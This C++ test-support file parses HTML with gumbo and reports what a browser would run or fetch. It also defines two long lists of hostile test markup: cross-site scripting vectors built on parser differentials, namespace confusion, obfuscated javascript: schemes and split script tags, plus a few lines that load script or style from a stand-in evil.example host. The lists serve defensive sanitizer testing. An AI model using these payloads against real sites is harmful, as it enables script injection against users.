// HTML judged as a browser reads it (browser_html.h), with gumbo's parser.
#include "platform/testsupport/browser_html.h"

#include <gumbo.h>

#include <algorithm>
#include <cctype>
#include <memory>
#include <string>
#include <vector>

namespace vorm::testing {
namespace {

// The elements a browser only shows: the page's own, text and its
// formatting, sections, lists, tables and links. Elements the parser does
// not know are shown as unknown elements and pass too.
const char* const kShownElements[] = {
    "html",    "head",   "body",     "article",  "section", "nav",     "aside",   "h1",         "h2",
    "h3",      "h4",     "h5",       "h6",       "hgroup",  "header",  "footer",  "address",    "p",
    "hr",      "pre",    "blockquote", "ol",     "ul",      "li",      "dl",      "dt",         "dd",
    "figure",  "figcaption", "main", "div",      "a",       "em",      "strong",  "small",      "s",
    "cite",    "q",      "dfn",      "abbr",     "data",    "time",    "code",    "var",        "samp",
    "kbd",     "sub",    "sup",      "i",        "b",       "u",       "mark",    "ruby",       "rt",
    "rp",      "bdi",    "bdo",      "span",     "br",      "wbr",     "ins",     "del",        "table",
    "caption", "colgroup", "col",    "tbody",    "thead",   "tfoot",   "tr",      "td",         "th",
    "acronym", "dir",    "listing",  "rb",       "strike",  "big",     "blink",   "center",     "font",
    "nobr",    "spacer", "tt",       "rtc",      "basefont", "multicol", "marquee", "menu",      "menuitem",
    "details", "summary", "fieldset", "legend",  "label",   "output",  "progress", "meter",     "datalist",
    "optgroup", "option", "canvas",  "map",      "area",    "bgsound", "nextid",  "mi",         "mo",
    "mn",      "ms",     "mtext",    "mglyph",   "malignmark", "annotation-xml", "foreignobject", "desc"};

// Attributes a browser reads as an address to follow or load.
const char* const kAddressAttributes[] = {"href",     "xlink:href", "src",      "srcset",     "background",
                                          "lowsrc",   "dynsrc",     "data",     "codebase",   "action",
                                          "formaction", "poster",   "longdesc", "usemap",     "ping",
                                          "cite",     "srcdoc",     "manifest", "icon",       "profile"};
// Address schemes whose target runs or is made up of the address itself.
const char* const kRunningSchemes[] = {"javascript:", "vbscript:", "livescript:", "mocha:", "data:"};
// Style functions that name something to fetch or run.
const char* const kFetchingFunctions[] = {"url(",        "image-set(", "src(",       "image(",
                                          "cross-fade(", "element(",   "expression("};

// Takes the table by reference so that its length is deduced and no count has to be kept beside
// it. The comparison is exact, letter case included, so the tables hold lower-case names and a
// caller must lower the name first, as ElementName and Judge::attribute do.
template <size_t N>
bool OneOf(const std::string& name, const char* const (&list)[N]) {
  return std::any_of(list, list + N, [&](const char* item) { return name == item; });
}

// Works byte by byte. The cast to unsigned char is needed because std::tolower is undefined for
// negative values other than EOF, which the bytes of a UTF-8 sequence are where char is signed.
std::string Lower(std::string text) {
  for (char& c : text) c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
  return text;
}

// A value as a browser reads an address: blanks and control characters
// passed over, letters in either case.
std::string CompactAddress(const std::string& value) {
  // Blanks inside the value go as well as those around it: "  JaVaScRiPt:alert(49)" becomes
  // "javascript:alert(49)", and "java", a tab and "script:" become "javascript:". That lets the
  // callers look for plain lower-case text with no variants.
  std::string compact;
  // Compared as unsigned, so that bytes from 0x80 up are kept. As signed characters they would be
  // negative, count as less than a blank and drop out of the value.
  for (char c : value)
    if (static_cast<unsigned char>(c) > ' ') compact += static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
  return compact;
}

// Gives the lower-case name that the tables and the paths in findings use. A known tag has its
// name in the parser's own table; the tags unknown to it share one number, so their name must be
// cut from the page's text. That text is not copied by the parser, so the page has to be alive
// while this runs.
std::string ElementName(const GumboElement& element) {
  if (element.tag != GUMBO_TAG_UNKNOWN) return gumbo_normalized_tagname(element.tag);
  // A copy of the piece, since the next call narrows it in place from the whole tag to the name:
  // "<O:P class=x>" becomes "O:P", which Lower then turns into "o:p". The tree's own piece stays
  // as it was. A piece without text has a null pointer, for which the empty literal stands in.
  GumboStringPiece original = element.original_tag;
  gumbo_tag_from_original_text(&original);
  return Lower(std::string(original.data != nullptr ? original.data : "", original.length));
}

// Walks the parsed tree depth first and adds what it finds to the judgement. The entry point
// node() sorts by node type, element() judges the name, then each attribute, then goes back
// through children() to node(), so an element's findings come before those of what it holds. The
// path of element names is passed down by value of the call, not kept in the object. Rules and
// judgement are held by reference and must outlive the judge. The recursion goes as deep as the
// page is nested.
class Judge {
 public:
  Judge(const BrowserRules& rules, BrowserJudgement& judgement) : rules_(rules), judgement_(judgement) {}

  // `where` is the path of the parent, such as "/html/body", and is empty for the document. Text
  // and white space end in the default case without a finding, since a browser only shows them;
  // markup that the browser reads out of such text is a node of its own in this tree.
  void node(const GumboNode& node, const std::string& where) {
    switch (node.type) {
      case GUMBO_NODE_COMMENT:
        find("a comment in " + where + ": " + node.v.text.text);
        return;
      case GUMBO_NODE_CDATA:
        // An HTML parser makes a CDATA section only inside SVG or MathML. In ordinary HTML it
        // reads "<![CDATA[" as the start of a comment, which the case above finds.
        find("a CDATA section in " + where);
        return;
      case GUMBO_NODE_TEMPLATE:
        find("a template in " + where);
        // Goes on to element() instead of returning, because a template node carries the same
        // element data and its content must be judged too. A template thus gives two findings:
        // this one, and one for a name that is not in kShownElements.
        break;
      case GUMBO_NODE_ELEMENT:
        break;
      case GUMBO_NODE_DOCUMENT:
        // The document has no name of its own, so the path is passed on unchanged and the root
        // element becomes "/html". The document type is not judged.
        children(node.v.document.children, where);
        return;
      default:
        return;
    }
    // Reads the element member of the node's union, which is valid only for the element and
    // template types. Each other case must therefore return before this line.
    element(node.v.element, where);
  }

 private:
  void find(const std::string& finding) { judgement_.findings.push_back(finding); }

  void children(const GumboVector& nodes, const std::string& where) {
    // The parser's vector holds untyped pointers, so the cast is right only for lists of nodes. An
    // element's attributes come in the same vector type but point to GumboAttribute, which is why
    // element() loops over them itself.
    for (unsigned i = 0; i < nodes.length; ++i) node(*static_cast<const GumboNode*>(nodes.data[i]), where);
  }

  // Gives at most one finding for the element itself. The name space is tested first because SVG
  // and MathML share names with HTML: an "a" inside "svg" would otherwise pass by its name. An
  // unknown tag passes, and "img" passes only when the rules allow pictures.
  void element(const GumboElement& element, const std::string& where) {
    const std::string name = ElementName(element);
    const std::string here = where + "/" + name;
    if (element.tag_namespace != GUMBO_NAMESPACE_HTML)
      find("an element of the " + std::string(element.tag_namespace == GUMBO_NAMESPACE_SVG ? "SVG" : "MathML") +
           " name space: " + here);
    else if (element.tag != GUMBO_TAG_UNKNOWN && !OneOf(name, kShownElements) && !(rules_.pictures && name == "img"))
      find("an element outside the list of those a browser only shows: " + here);
    // Runs whatever was found above, for foreign, unknown and allowed elements alike. An "o:p"
    // passes by its name, but an onclick on it is still found, and so is a running address on a
    // permitted picture.
    for (unsigned i = 0; i < element.attributes.length; ++i)
      attribute(*static_cast<const GumboAttribute*>(element.attributes.data[i]), here);
    children(element.children, here);
  }

  // The tests do not exclude each other, so one attribute can give several findings. The value
  // comes from the parser with its character references already decoded: "&#106;avascript:"
  // arrives here as "javascript:", and no decoding is needed before the schemes are compared.
  void attribute(const GumboAttribute& attribute, const std::string& where) {
    const std::string name = Lower(attribute.name);
    const std::string value = attribute.value;
    // Searching backwards from position 0 can match only at the start, which makes this a prefix
    // test. It takes each name beginning with "on", whether or not a browser knows such an event.
    if (name.rfind("on", 0) == 0) find("an event handler " + name + " on " + where);
    if (name == "style") style(value, where);
    // Besides the listed names, "href" under a prefix counts as an address: in "foo:href", eight
    // letters long, the five from position 3 are ":href". The size test must come first, because
    // for a shorter name size() - 5 wraps round to a huge position and compare() would throw.
    if (!OneOf(name, kAddressAttributes) && !(name.size() > 5 && name.compare(name.size() - 5, 5, ":href") == 0)) return;
    const std::string address = CompactAddress(value);
    for (const char* scheme : kRunningSchemes)
      if (address.rfind(scheme, 0) == 0) find("a " + std::string(scheme) + " address in " + name + " of " + where);
  }

  // The value is compacted as an address is, so "URL (" is found as "url(". The search covers the
  // whole text, because a call can stand in any declaration, and each function found gives a
  // finding of its own.
  void style(const std::string& value, const std::string& where) {
    const std::string compact = CompactAddress(value);
    for (const char* function : kFetchingFunctions)
      if (compact.find(function) != std::string::npos) find("a style calling " + std::string(function) + " on " + where);
    // A CSS escape can spell a letter of a function's name, which the search above would not
    // recognise. The escape is not decoded; a backslash anywhere is a finding by itself.
    if (compact.find('\\') != std::string::npos) find("a style with an escape on " + where);
  }

  const BrowserRules& rules_;
  BrowserJudgement& judgement_;
};

// Lets unique_ptr free the tree on each way out. The options must be the ones the page was parsed
// with, since they name the deallocator that belongs to the allocator used then.
struct OutputFree {
  void operator()(GumboOutput* output) const { gumbo_destroy_output(&kGumboDefaultOptions, output); }
};

}  // namespace

// Each finding is followed by a line end, the last one included, and the text is empty when there
// are no findings.
std::string BrowserJudgement::text() const {
  std::string joined;
  for (const std::string& finding : findings) joined += finding + "\n";
  return joined;
}

// The result holds strings of its own and no pointers into the page or the tree, so it stays valid
// after both are gone.
BrowserJudgement JudgeAsBrowser(const std::string& page, const BrowserRules& rules) {
  BrowserJudgement judgement;
  // Passed with its length, so a zero byte in the page does not end the reading early. The tree
  // points into the page's text, which is the caller's and outlives it.
  std::unique_ptr<GumboOutput, OutputFree> output(gumbo_parse_with_options(&kGumboDefaultOptions, page.data(), page.size()));
  if (!output) {
    // Reported as a finding so that safe() is false: an empty list here would pass off an unread
    // page as one with nothing in it.
    judgement.findings.push_back("the page cannot be parsed");
    return judgement;
  }
  // The parser adds the html, head and body elements a page leaves out, so paths are complete even
  // for a fragment: for <p onclick="x"> the finding reads "an event handler onclick on
  // /html/body/p".
  Judge(rules, judgement).node(*output->document, "");
  return judgement;
}

const std::vector<std::string>& HostileXhtmlValues() {
  // Built at the first call and kept to the end of the program, so the returned reference stays
  // valid. The values are raw strings with "~" in the delimiter because many contain a closing
  // parenthesis followed by a quote, as in alert(1)", which would end a plain raw string.
  static const std::vector<std::string> values = {
      // Raw-text and replaceable-text elements: what one parser reads as a
      // comment or an attribute, the browser ends the element in.
      R"~(<xmp><!--</xmp><img src="x" onerror="alert(1)"/>--></xmp>)~",
      R"~(<noembed><!--</noembed><img src="x" onerror="alert(2)"/>--></noembed>)~",
      R"~(<noframes><!--</noframes><img src="x" onerror="alert(3)"/>--></noframes>)~",
      R"~(<title><!--</title><img src="x" onerror="alert(4)"/>--></title>)~",
      R"~(<textarea><!--</textarea><img src="x" onerror="alert(5)"/>--></textarea>)~",
      R"~(<style><!--</style><img src="x" onerror="alert(6)"/>--></style>)~",
      R"~(<iframe><!--</iframe><img src="x" onerror="alert(7)"/>--></iframe>)~",
      R"~(<noscript><!--</noscript><img src="x" onerror="alert(8)"/>--></noscript>)~",
      R"~(<plaintext><!--</plaintext><img src="x" onerror="alert(9)"/>--></plaintext>)~",
      R"~(<p><xmp><!--</xmp><a href="javascript:alert(10)">x</a>--></xmp></p>)~",
      R"~(<table><tr><td><xmp><!--</xmp><img src="x" onerror="alert(11)"/>--></xmp></td></tr></table>)~",
      R"~(<noembed><![CDATA[</noembed><img src="x" onerror="alert(12)"/>]]></noembed>)~",
      R"~(<xmp/><img src="x" onerror="alert(13)"/>)~",
      R"~(<title/><p>the rest of the page</p>)~",
      R"~(<noscript><p title="&lt;/noscript&gt;&lt;img src=x onerror=alert(14)&gt;">x</p></noscript>)~",
      R"~(<title>&lt;/title&gt;&lt;img src=x onerror=alert(15)&gt;</title>)~",
      // Comments and CDATA sections, which a browser ends elsewhere.
      R"~(<p><!--<img src="x" onerror="alert(16)"/>--></p>)~",
      R"~(<p><![CDATA[a><img src="x" onerror="alert(17)">]]></p>)~",
      R"~(<p><![CDATA[--><img src="x" onerror="alert(18)">]]></p>)~",
      R"~(<div><!--[if IE]><img src="x" onerror="alert(19)"><![endif]--></div>)~",
      // Name-space confusion.
      R"~(<svg><p><style><img src="x" onerror="alert(20)"/></style></p></svg>)~",
      R"~(<math><mtext><table><mglyph><style><img src="x" onerror="alert(21)"/></style></mglyph></table></mtext></math>)~",
      R"~(<svg><![CDATA[</svg><img src="x" onerror="alert(22)"/>]]></svg>)~",
      R"~(<svg><script>alert(23)</script></svg>)~",
      R"~(<svg:svg xmlns:svg="http://www.w3.org/2000/svg"><svg:script>alert(24)</svg:script></svg:svg>)~",
      R"~(<math xmlns:xlink="http://www.w3.org/1999/xlink"><mi xlink:href="javascript:alert(25)">x</mi></math>)~",
      R"~(<o:p xmlns:o="urn:o"><xmp><!--</xmp><img src="x" onerror="alert(26)"/>--></xmp></o:p>)~",
      R"~(<template><img src="x" onerror="alert(27)"/></template>)~",
      // Iframe content and other embedding or active elements.
      R"~(<iframe srcdoc="&lt;script&gt;alert(28)&lt;/script&gt;"></iframe>)~",
      R"~(<object data="javascript:alert(29)"></object><embed src="javascript:alert(29)"/>)~",
      R"~(<img src="x" onerror="alert(30)"/>)~",
      R"~(<video><source onerror="alert(31)"/></video><audio src="x" onerror="alert(31)"/>)~",
      R"~(<base href="javascript:alert(32)//"/><a href="x">x</a>)~",
      R"~(<meta http-equiv="refresh" content="0;url=javascript:alert(33)"/>)~",
      R"~(<link rel="stylesheet" href="http://evil.example/x.css"/>)~",
      R"~(<form action="javascript:alert(34)"><button formaction="javascript:alert(34)">x</button></form>)~",
      R"~(<input type="image" src="x" onerror="alert(35)"/><keygen autofocus="" onfocus="alert(35)"/>)~",
      R"~(<isindex action="javascript:alert(36)" type="image"/>)~",
      R"~(<frameset onload="alert(37)"><frame src="javascript:alert(37)"/></frameset>)~",
      R"~(<applet code="x" codebase="javascript:alert(38)"></applet>)~",
      // Event handlers.
      R"~(<body onload="alert(39)">x</body>)~",
      R"~(<details open="" ontoggle="alert(40)">x</details>)~",
      R"~(<marquee onstart="alert(41)">x</marquee>)~",
      R"~(<p ONCLICK="alert(42)" OnMouseOver="alert(42)">x</p>)~",
      // Schemes that run, written with entities, blanks and cases.
      R"~(<a href="javascript:alert(43)">x</a>)~",
      R"~(<a href="&#106;avascript:alert(44)">x</a>)~",
      R"~(<a href="java&#x09;script:alert(45)">x</a>)~",
      R"~(<a href="javascript&#58;alert(46)">x</a>)~",
      R"~(<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(47)">x</a>)~",
      R"~(<a href="&#0000106;avascript&#x003A;alert(48)">x</a>)~",
      R"~(<a href="  JaVaScRiPt:alert(49)">x</a>)~",
      R"~(<a href="java&amp;Tab;script:alert(50)">x</a>)~",
      R"~(<a href="javascript&amp;colon;alert(51)">x</a>)~",
      R"~(<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCg1Myk8L3NjcmlwdD4=">x</a>)~",
      R"~(<a href="vbscript:msgbox(54)">x</a>)~",
      R"~(<a href="x" xlink:href="javascript:alert(55)" xmlns:xlink="http://www.w3.org/1999/xlink">x</a>)~",
      // Styles that fetch or run.
      R"~(<div style="background:url(javascript:alert(56))">x</div>)~",
      R"~(<div style="width:expression(alert(57))">x</div>)~",
      R"~(<p style="background-image:u&#x72;l(http://evil.example/x.png)">x</p>)~",
      R"~(<a href="http://example.org/" style="behavior:url(x.htc)">x</a>)~",
      // Nested quotes: markup inside attribute values.
      R"~(<a href="http://example.org/" title="&quot;&gt;&lt;img src=x onerror=alert(58)&gt;">x</a>)~",
      R"~(<p title='"&gt;&lt;/p&gt;&lt;img src=x onerror=alert(59)&gt;'>x</p>)~",
      R"~(<p title="&lt;/xmp&gt;&lt;img src=x onerror=alert(60)&gt;">&lt;xmp&gt;</p>)~",
      // Processing instructions and what follows the page.
      R"~(<?xml-stylesheet href="javascript:alert(61)"?><p>x</p>)~",
  };
  return values;
}

const std::vector<std::string>& HostileHtmlValues() {
  // The lambda is called on the spot, so that the joined list can be built in steps and still be a
  // constant made only once.
  static const std::vector<std::string> values = [] {
    // A copy, since the other function's list is shared and constant. The well-formed values come
    // first and keep their order and positions; the tag soup follows.
    std::vector<std::string> all = HostileXhtmlValues();
    const char* const soup[] = {
        // Raw-text elements ended inside what the other parser reads as
        // an attribute.
        R"~(<xmp><p title="</xmp><img src=x onerror=alert(101)>">)~",
        R"~(<noembed><p title="</noembed><img src=x onerror=alert(102)>">)~",
        R"~(<noframes><p title="</noframes><img src=x onerror=alert(103)>">)~",
        R"~(<title><p title="</title><img src=x onerror=alert(104)>">)~",
        R"~(<textarea><p title="</textarea><img src=x onerror=alert(105)>">)~",
        R"~(<style><p title="</style><img src=x onerror=alert(106)>">)~",
        R"~(<iframe><p title="</iframe><img src=x onerror=alert(107)>">)~",
        R"~(<noscript><p title="</noscript><img src=x onerror=alert(108)>">)~",
        R"~(<plaintext><img src=x onerror=alert(109)>)~",
        R"~(<xmp></xmp ><img src=x onerror=alert(110)>)~",
        R"~(<XMP><!--</XmP><img src=x onerror=alert(111)>--></xmp>)~",
        // Comments that end early or late.
        R"~(<div><!-- --!><img src=x onerror=alert(112)> --></div>)~",
        R"~(<!--><img src=x onerror=alert(113)>-->)~",
        R"~(<!---><img src=x onerror=alert(114)>-->)~",
        R"~(<!-- a -- b --><img src=x onerror=alert(115)>)~",
        R"~(<p><![CDATA[><img src=x onerror=alert(116)>]]></p>)~",
        R"~(<? foo="><img src=x onerror=alert(117)>" ?>)~",
        R"~(<!DOCTYPE html [<!ENTITY x "<img src=x onerror=alert(118)>">]><p>&x;</p>)~",
        R"~(<p><!--[if IE]><img src=x onerror=alert(119)><![endif]--></p>)~",
        R"~(<! foo="><img src=x onerror=alert(120)>">)~",
        // Name-space confusion.
        R"~(<math><mtext><table><mglyph><style><img src=x onerror=alert(121)>)~",
        R"~(<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(122)>)~",
        R"~(<svg></p><style><a id="</style><img src=1 onerror=alert(123)>">)~",
        R"~(<svg><style><img src=x onerror=alert(124)></style></svg>)~",
        R"~(<math><style><img src=x onerror=alert(125)></style></math>)~",
        R"~(<svg><a xlink:href="javascript:alert(126)"><text x="20" y="20">x</text></a></svg>)~",
        R"~(<math href="javascript:alert(127)">x</math>)~",
        R"~(<svg/onload=alert(128)>)~",
        R"~(<select><template><img src=x onerror=alert(129)></template></select>)~",
        R"~(<noscript><style></noscript><img src=x onerror=alert(130)></style></noscript>)~",
        // Schemes that run.
        R"~(<a href="java&Tab;script:alert(131)">x</a>)~",
        R"~(<a href="javascript&colon;alert(132)">x</a>)~",
        R"~(<a href=javascript:alert(133)>x</a>)~",
        R"~(<a href="jav&#x0A;ascript:alert(134)">x</a>)~",
        R"~(<a href=" &#14;  javascript:alert(135)">x</a>)~",
        R"~(<a href="java&#0;script:alert(136)">x</a>)~",
        R"~(<a href="&#x01;javascript:alert(52)">x</a>)~",
        R"~(<a href="&#106&#97&#118&#97&#115&#99&#114&#105&#112&#116&#58alert(137)">x</a>)~",
        R"~(<IMG SRC=JaVaScRiPt:alert(138)>)~",
        R"~(<a href="&NewLine;javascript&colon;alert(139)">x</a>)~",
        // Scripts split and hidden.
        R"~(<scr<script>ipt>alert(140)</scr</script>ipt>)~",
        R"~(<<script>alert(141)//<</script>)~",
        R"~(<script/xss src=http://evil.example/x.js></script>)~",
        R"~(<p/onclick=alert(142)>x</p>)~",
        R"~(<body/onload=alert(143)>)~",
        R"~(<div title=`x` onmouseover=alert(144)>x</div>)~",
        R"~(<a href="x" title="a'b&quot;c"' onclick=alert(145)>x</a>)~",
        R"~(</p><img src=x onerror=alert(146)>)~",
        R"~(<html><body></body></html><img src=x onerror=alert(147)>)~",
        R"~(<html><body></body></html><!--<img src=x onerror=alert(148)>-->)~",
        R"~(<p>x</p></body><xmp><!--</xmp><img src=x onerror=alert(149)>-->)~",
        R"~(<o:p><xmp><!--</xmp><img src=x onerror=alert(150)>--></xmp></o:p>)~",
        R"~(<listing>&lt;img src=x onerror=alert(151)&gt;</listing>)~",
        R"~(<table><td><xmp><!--</xmp><img src=x onerror=alert(152)>--></xmp>)~",
        R"~(<a href="http://example.org/" ping="http://evil.example/">x</a>)~",
        R"~(<style>@import "http://evil.example/x.css";</style>)~",
    };
    // Both ends come from the array itself, so a value added to it is taken in with no count to
    // change. Each literal becomes a std::string here.
    all.insert(all.end(), std::begin(soup), std::end(soup));
    return all;
  }();
  return values;
}

}  // namespace vorm::testing
